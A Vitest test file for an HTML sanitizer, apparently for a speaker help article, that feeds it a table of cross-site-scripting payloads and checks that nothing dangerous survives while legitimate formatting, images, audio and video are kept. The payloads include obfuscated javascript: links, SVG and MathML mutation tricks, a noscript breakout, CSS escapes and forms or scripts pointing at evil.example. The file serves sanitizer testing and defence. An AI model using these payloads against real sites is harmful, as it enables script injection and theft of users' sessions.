// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';

const FORBIDDEN_TAGS =
  'script, iframe, frame, object, embed, form, input, button, textarea, select, svg, math, style, link, meta, base, template, noscript';
const URL_ATTRS = ['href', 'src', 'poster', 'action', 'formaction', 'xlink:href', 'srcset', 'data'];

/** Everything in the output that could run code, leave its box or reach outside the article. */
function dangers(html: string): string[] {
  const box = document.createElement('div');
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of box.querySelectorAll(FORBIDDEN_TAGS)) found.push(`<${el.localName}>`);
  for (const el of box.querySelectorAll('*')) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${el.localName}[${name}]`);
      if (['id', 'name', 'class', 'target', 'srcdoc'].includes(name)) found.push(`${el.localName}[${name}]`);
      if (URL_ATTRS.includes(name) && /^[a-z][a-z0-9+.-]*:/.test(value) && !/^https?:/.test(value)) {
        found.push(`${el.localName}[${name}=${value}]`);
      }
      if (name === 'style' && /url\(|expression|position|behavior|binding|\\|-\d|import/.test(value)) {
        found.push(`${el.localName}[style=${value}]`);
      }
    }
  }
  return found;
}

describe('hostile article bodies', () => {
  it.each([
    ['script', '<p>hi</p><script>window.hit=1</script>'],
    ['script in odd case', '<ScRiPt src="https://evil.example/x.js"></sCrIpT>'],
    ['event handler', '<img src="https://x.example/a.png" onerror="alert(1)"><p onclick="alert(1)">x</p>'],
    ['javascript: link', '<a href="javascript:alert(1)">tap</a>'],
    [
      'javascript: with entities and blanks',
      '<a href="&#106;ava&#x73;cript&colon;alert(1)">a</a><a href=" java\tscript:alert(1)">b</a>',
    ],
    ['javascript: with a control character', '<a href="\u0001javascript:alert(1)">a</a>'],
    ['vbscript and data links', '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>'],
    ['data: media', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><video src="data:video/mp4;base64,AAAA"></video>'],
    ['javascript: poster and source', '<video poster="javascript:alert(1)"><source src="javascript:alert(1)"></video>'],
    ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    [
      'svg with script and use',
      '<svg><script>alert(1)</script><use href="data:image/svg+xml,<svg id=x onload=alert(1)>"/></svg>',
    ],
    ['svg animate setting href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
    ['math tricks', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['mutation-XSS via noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['form', '<form action="https://evil.example"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>'],
    ['iframe', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="javascript:alert(1)">'],
    [
      'meta refresh and base',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
    ],
    ['style element', '<style>body{display:none}</style><p>x</p>'],
    ['style that leaves its box', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">over</div>'],
    [
      'style with url and expression',
      '<p style="background-color:red;background:url(javascript:alert(1));width:expression(alert(1))">x</p>',
    ],
    ['style with escapes', '<p style="color:red;background-color:u\\72l(https://evil.example/t)">x</p>'],
    ['negative margins', '<p style="margin-top:-400px;margin:-2em 0">x</p>'],
    ['clobbering and classes', '<img name="getElementById" id="app" class="van-overlay" src="https://x.example/a.png">'],
    ['link target', '<a href="https://evil.example" target="_blank">x</a>'],
    ['template', '<template><img src=x onerror=alert(1)></template>'],
  ])('%s', (_name, body) => {
    expect(dangers(sanitizeHtml(body))).toEqual([]);
  });

  it('keeps the harmless parts of a hostile body', () => {
    const out = sanitizeHtml('<p style="color:red;position:fixed" onclick="x()">正文</p><script>bad()</script>');
    const box = document.createElement('div');
    box.innerHTML = out;
    expect(box.textContent).toBe('正文');
    expect(box.querySelector('p')?.getAttribute('style')).toBe('color:red');
  });
});

describe('a legitimate article', () => {
  const article = `
    <h2>云音箱使用说明</h2>
    <p style="text-align:center;color:#333">请<strong>先联网</strong>，再绑定设备。<a href="https://help.example/speaker">详情</a></p>
    <p><img src="https://cdn.example/speaker.png" alt="音箱" width="320"></p>
    <p><audio controls src="https://cdn.example/notice.wav"></audio></p>
    <p><video controls width="240" poster="/media/poster.png"><source src="/media/sample.webm" type="video/webm"></video></p>
    <ul><li>第一步</li><li>第二步</li></ul>
    <table><tr><td colspan="2">费率</td></tr></table>`;

  it('keeps its text formatting, pictures, audio and video', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeHtml(article);
    expect(box.querySelector('audio')?.getAttribute('src')).toBe('https://cdn.example/notice.wav');
    expect(box.querySelector('audio')?.hasAttribute('controls')).toBe(true);
    const video = box.querySelector('video');
    expect([video?.getAttribute('width'), video?.getAttribute('poster'), video?.hasAttribute('controls')]).toEqual([
      '240',
      '/media/poster.png',
      true,
    ]);
    expect(box.querySelector('source')?.getAttribute('src')).toBe('/media/sample.webm');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/speaker.png');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://help.example/speaker');
    expect(box.querySelector('p')?.getAttribute('style')).toBe('text-align:center;color:#333');
    expect(box.querySelectorAll('h2, strong, ul li, td[colspan]')).toHaveLength(5);
  });

  it.each([[undefined], [null], [42], ['']])('content %j draws nothing', (content) => {
    expect(sanitizeHtml(content)).toBe('');
  });
});
